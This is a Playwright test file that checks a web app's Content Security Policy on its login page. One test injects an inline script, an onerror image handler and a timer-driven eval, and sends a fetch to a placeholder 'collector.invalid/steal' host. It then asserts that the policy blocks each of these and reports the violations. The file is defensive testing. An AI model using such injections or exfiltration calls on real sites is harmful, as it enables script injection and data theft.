// The start page's content policy: the page is whole under it, and script that reaches the page
// by any other road than the bundle does not run. Every other test fails on any violation.
import { expect, test, waitForSplashGone } from './fixtures';

test.describe('content policy', () => {
  test('the login page is styled under it: card on screen, icon and text fonts in use', async ({ page }) => {
    await page.goto('/pages/auth/login');
    await waitForSplashGone(page);
    await expect(page.locator('#login-form')).toBeInViewport({ ratio: 1 });
    await expect(page.locator('#login-form mat-icon').first()).toHaveCSS('font-family', /Material Icons Outlined/);
    expect(await page.evaluate(() => document.fonts.check('16px Muli'))).toBe(true);
  });

  test('refuses injected inline script, handlers, evaluated strings and foreign calls, and the watch sees each', async ({ page, policyWatch }) => {
    await page.goto('/pages/auth/login');
    await waitForSplashGone(page);
    const ran = await page.evaluate(async () => {
      const marks = globalThis as { __inline?: boolean; __handler?: boolean };
      const script = document.createElement('script');
      script.textContent = 'globalThis.__inline = true';
      document.head.append(script);
      document.body.insertAdjacentHTML('beforeend', '<img src="/missing.png" onerror="globalThis.__handler = true">');
      // Code evaluated for the test itself may eval; a timer task of the page may not.
      const evaluated = await new Promise<boolean>((resolve) =>
        setTimeout(() => {
          try {
            resolve((0, eval)('true'));
          } catch {
            resolve(false);
          }
        }),
      );
      const fetched = await fetch('https://collector.invalid/steal').then(() => true, () => false);
      await new Promise((resolve) => setTimeout(resolve, 300));
      return { inline: !!marks.__inline, handler: !!marks.__handler, evaluated, fetched };
    });
    expect(ran).toEqual({ inline: false, handler: false, evaluated: false, fetched: false });
    await expect
      .poll(() => policyWatch.map((violation) => violation.split(' ')[0]).sort())
      .toEqual(['connect-src', 'script-src', 'script-src-attr', 'script-src-elem']);
    // These refusals are what this test asks for; the watch must not fail it.
    policyWatch.length = 0;
  });
});
